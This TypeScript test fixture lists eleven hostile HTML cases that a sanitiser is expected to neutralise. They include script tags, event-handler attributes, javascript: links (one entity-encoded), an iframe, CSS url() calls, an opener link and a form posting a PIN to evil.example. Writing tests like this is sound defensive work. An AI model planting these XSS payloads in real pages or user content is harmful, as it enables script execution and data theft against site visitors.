/** Hostile HTML a candidate's text could carry: [case, html, text that must still show (or '')]. */
export const HOSTILE_HTML: readonly (readonly [string, string, string])[] = [
  ['a script', '<p>Bonjour</p><script>alert("evil")</script>', 'Bonjour'],
  ['an image with onerror', '<img src="x" onerror="alert(\'evil\')"><p>Texte</p>', 'Texte'],
  ['a javascript: link', '<a href="javascript:alert(\'evil\')">Cliquez</a>', 'Cliquez'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">Lien</a>', 'Lien'],
  ['an iframe', '<p>Avant</p><iframe src="https://evil.example/"></iframe>', 'Avant'],
  ['a style sheet with url()', '<style>body{background:url(https://evil.example/x.png)}</style><p>Style</p>', 'Style'],
  ['an inline style with url()', '<p style="background:url(https://evil.example/x.png)">Fond</p>', 'Fond'],
  ['an svg with onload', '<svg onload="alert(\'evil\')"><circle r="4"/></svg><p>Dessin</p>', 'Dessin'],
  ['a link opening a window with an opener', '<a href="https://evil.example/" target="_blank">Ouvrir</a>', 'Ouvrir'],
  ['a form', '<form action="https://evil.example/"><input name="pin"><button>Envoyer</button></form>', ''],
  ['a handler on a heading', '<h3 onclick="alert(\'evil\')">Titre</h3>', 'Titre'],
];
